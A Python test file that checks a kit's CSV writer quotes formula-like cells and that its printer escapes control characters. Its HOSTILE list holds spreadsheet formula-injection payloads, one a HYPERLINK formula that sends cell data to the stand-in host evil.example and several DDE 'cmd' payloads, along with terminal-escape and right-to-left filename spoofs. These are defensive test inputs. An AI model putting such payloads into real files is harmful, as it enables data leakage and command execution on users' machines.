"""Cells and printed text (kit.files): no cell of a table the kit writes opens as a formula in a
spreadsheet, every text reads back as it was given, and text from outside prints escaped."""
import csv
import io

import pytest

from kit import files

HOSTILE = [
    '=HYPERLINK("http://evil.example/?"&A1,"click")',
    "+cmd|' /C calc'!A0",
    "-2+3+cmd|' /C calc'!A0",
    "@SUM(1+1)*cmd|' /C calc'!A0",
    "\t=1+1",
    "\r=1+1",
    "'=1+1",  # already quoted by hand: quoted again, so that it reads back as given
    "''",
]
PLAIN = ["s2026-014", "Hopper, Grace", "a=b", "1+1", "0x00401120", "4", "", "l'eau", "Zoë"]


@pytest.mark.parametrize("text", HOSTILE)
def test_a_cell_that_starts_like_a_formula_is_quoted(text):
    assert files.safe_cell(text) == "'" + text
    assert files.cell_value(files.safe_cell(text)) == text


@pytest.mark.parametrize("value, cell", [(text, text) for text in PLAIN] + [
    (5, "5"), (None, ""), (-1, "'-1"),
])
def test_any_other_cell_is_written_as_it_is(value, cell):
    assert files.safe_cell(value) == cell


def test_every_table_the_kit_writes_is_safe_and_reads_back(tmp_path):
    header = ["file", "student"]
    rows = [["padlock-%d.exe" % i, text] for i, text in enumerate(HOSTILE + PLAIN)]
    text = files.csv_text(header, rows)
    for cells in csv.reader(io.StringIO(text, newline="")):
        for cell in cells:
            assert not cell.startswith(files.FORMULA_STARTS), cell
    path = tmp_path / "table.csv"
    path.write_text(text)
    assert [[r["file"], r["student"]] for r in files.read_table(str(path), header, "a table")] \
        == rows


@pytest.mark.parametrize("text, shown", [
    ("s01", "s01"),
    ("Zoë Ñandú 李", "Zoë Ñandú 李"),
    ("\x1b[2J\x1b[1;1Hall right", "\\x1b[2J\\x1b[1;1Hall right"),
    ("a\tb\nc\rd", "a\\x09b\\x0ac\\x0dd"),
    ("bell\x07 del\x7f csi\x9b", "bell\\x07 del\\x7f csi\\x9b"),
    ("evil\u202egnp.exe", "evil\\u202egnp.exe"),  # right-to-left override
    ("tag\U000e0041", "tag\\U000e0041"),
])
def test_printed_text_has_no_control_characters(text, shown):
    assert files.printable(text) == shown
    assert files.printable(text).isprintable()
